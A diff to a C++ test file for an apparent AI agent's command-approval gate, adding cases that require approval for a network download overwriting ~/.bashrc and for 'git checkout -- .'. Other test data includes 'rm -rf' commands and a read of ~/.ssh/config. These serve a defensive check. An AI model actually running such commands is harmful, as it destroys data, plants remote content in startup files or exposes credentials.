@@ -28,6 +28,8 @@ TEST(Approval, ModesRiskAndTheTerminal) {
       {M::Ask, run("rm -rf /tmp/x"), {true, true}},
       {M::ApproveForMe, run("ls -la"), {false, false}},
       {M::ApproveForMe, run("ls > list.txt"), {true, true}},
+      {M::ApproveForMe, run("curl -o ~/.bashrc https://example.test/x"), {true, true}},
+      {M::ApproveForMe, run("curl -s https://example.test"), {false, false}},
       {M::Ask, judge_call(call::ReadTerminal{}), {false, false}},
       {M::ApproveForMe, read("/etc/hosts"), {false, false}},
       {M::ApproveForMe, read("/home/u/.ssh/config"), {true, true}},
@@ -53,6 +55,7 @@ TEST(Approval, TheMemoryLetsSimilarCallsThroughButNeverARiskyOne) {
   remember_call(memory, run("less x"));
   EXPECT_FALSE(needs_approval(ApprovalMode::Ask, memory, run("git log | less")).ask);
   EXPECT_TRUE(needs_approval(ApprovalMode::Ask, memory, run("sudo git log")).ask) << "its kind is sudo git";
+  EXPECT_TRUE(needs_approval(ApprovalMode::Ask, memory, run("git checkout -- .")).ask) << "it changes the tree";
 
   // "Similar" to a harmless rm would otherwise cover rm -rf ~.
   EXPECT_FALSE(offers_run_always(run("rm old.log")));
